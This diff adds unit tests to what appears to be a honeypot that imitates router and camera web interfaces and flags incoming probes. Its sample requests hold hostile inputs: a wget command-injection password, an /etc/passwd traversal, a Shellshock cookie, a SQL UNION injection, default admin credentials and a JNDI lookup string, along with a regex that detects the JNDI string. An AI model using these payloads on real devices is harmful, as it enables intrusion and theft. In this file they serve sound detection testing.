@@ -404,6 +404,35 @@ TEST(Apply, PreparedPackAnswersTheSame) {
   EXPECT_EQ(RouteOf(usual), "home");
 }
 
+// The same pack under another text is parsed apart and prepared only as requests need it: its
+// answers and events are byte for byte those of the built-in pack prepared ahead.
+TEST(Apply, PreparedPackAnswersAsOneParsedAtItsFirstRequest) {
+  const std::string copy = std::string(DefaultPackText()) + "# a copy\n";
+  const Request requests[] = {
+      {"GET", "/cgi-bin/luci/admin", {{"user-agent", "Mozilla/5.0 (X11; Linux x86_64)"}}, ""},
+      {"HEAD", "/Main_Login.asp", {}, ""},
+      {"GET", "/ISAPI/System/deviceInfo", {}, ""},
+      {"GET", "/ISAPI/System/deviceInfo", {{"authorization", "Basic YWRtaW46YWRtaW4="}}, ""},
+      {"POST", "/onvif/device_service", {}, "<s:Envelope><s:Body><GetDeviceInformation/></s:Body></s:Envelope>"},
+      {"GET", "/cgi-bin/api.cgi?cmd=GetDevInfo", {}, ""},
+      {"OPTIONS", "*", {}, ""},
+      {"GET", "/api/status", {}, ""},
+      {"GET", "/nothing/here", {}, ""},
+      {"POST", "/login.cgi", {{"content-type", "application/x-www-form-urlencoded"}}, "username=admin&password=%24(wget+x)"},
+      {"GET", "/a/%2e%2e/%2e%2e/etc/passwd", {}, ""},
+      {"GET", "/?q=1%20UNION%20/**/SELECT%201", {{"cookie", "() { :; }; id"}}, ""},
+  };
+  std::vector<Answer> parsed;
+  for (const Request& r : requests) parsed.push_back(MustApply(r, copy));
+  // Only the built-in pack from here on, so that it stays as prepared.
+  Prepare({});
+  for (size_t i = 0; i < std::size(requests); ++i) {
+    const Answer prepared = MustApply(requests[i]);
+    EXPECT_EQ(prepared.response, parsed[i].response) << requests[i].method << " " << requests[i].target;
+    EXPECT_EQ(prepared.event, parsed[i].event) << requests[i].method << " " << requests[i].target;
+  }
+}
+
 TEST(Apply, CustomPackKeepsDefaultDetectionsNotRoutes) {
   const std::string pack = kBase + Route("  match: {pathRegex: ^/ext}\n  response: {status: 201, body: made}\n") +
                            "detections:\n"
@@ -442,6 +471,18 @@ TEST(Apply, MatchConditions) {
   EXPECT_EQ(RouteOf(MustApply({"GET", "/", {{"user-agent", "curl/8.0"}}, ""}, pack)), "h");
   EXPECT_EQ(RouteOf(MustApply({"PUT", "/", {}, "a secret"}, pack)), "b");
   EXPECT_EQ(RouteOf(MustApply({"PUT", "/", {}, "nothing"}, pack)), "rest");
+  // Input expressions of a pack's own beside the built-in pack's, one of them the same as a
+  // built-in one.
+  const std::string inputs =
+      "version: 1\nroutes:\n"
+      "- {id: t, device: D, match: {inputRegex: 'token=\\d+'}, response: {body: t}}\n"
+      "- {id: j, device: D, match: {inputRegex: '(?i)\\$\\{jndi:(?:ldap|ldaps|rmi|dns)://'}, response: {body: j}}\n"
+      "- {id: rest, device: D, response: {body: rest}}\n";
+  EXPECT_EQ(RouteOf(MustApply({"GET", "/?token=12", {}, ""}, inputs)), "t");
+  const Answer jndi = MustApply({"GET", "/?q=%24%7Bjndi:ldap://203.0.113.9/a}", {}, ""}, inputs);
+  EXPECT_EQ(RouteOf(jndi), "j");
+  EXPECT_EQ(jndi.event.summary, "Sent a JNDI lookup injection value");
+  EXPECT_EQ(RouteOf(MustApply({"GET", "/?token=x", {}, ""}, inputs)), "rest");
 }
 
 TEST(Apply, Refusals) {
@@ -467,6 +508,11 @@ TEST(Apply, ExpressionsCompileWhenARequestNeedsThem) {
     const Request r{"GET", "/other", {}, ""};
     EXPECT_EQ(Apply(pack, r, BaseEvent(r), FakeDevice{}).error(), "HTTP rule configuration is invalid") << pass;
   }
+  // Every request asks the input expressions (the built-in detections do), so a broken one of a
+  // pack's own refuses every request.
+  const std::string input = "version: 1\nroutes:\n- {id: broken, device: D, match: {inputRegex: '('}, response: {body: b}}\n";
+  const Request r{"GET", "/", {}, ""};
+  EXPECT_EQ(Apply(input, r, BaseEvent(r), FakeDevice{}).error(), "HTTP rule configuration is invalid");
 }
 
 TEST(Apply, LongEvidenceIsCut) {
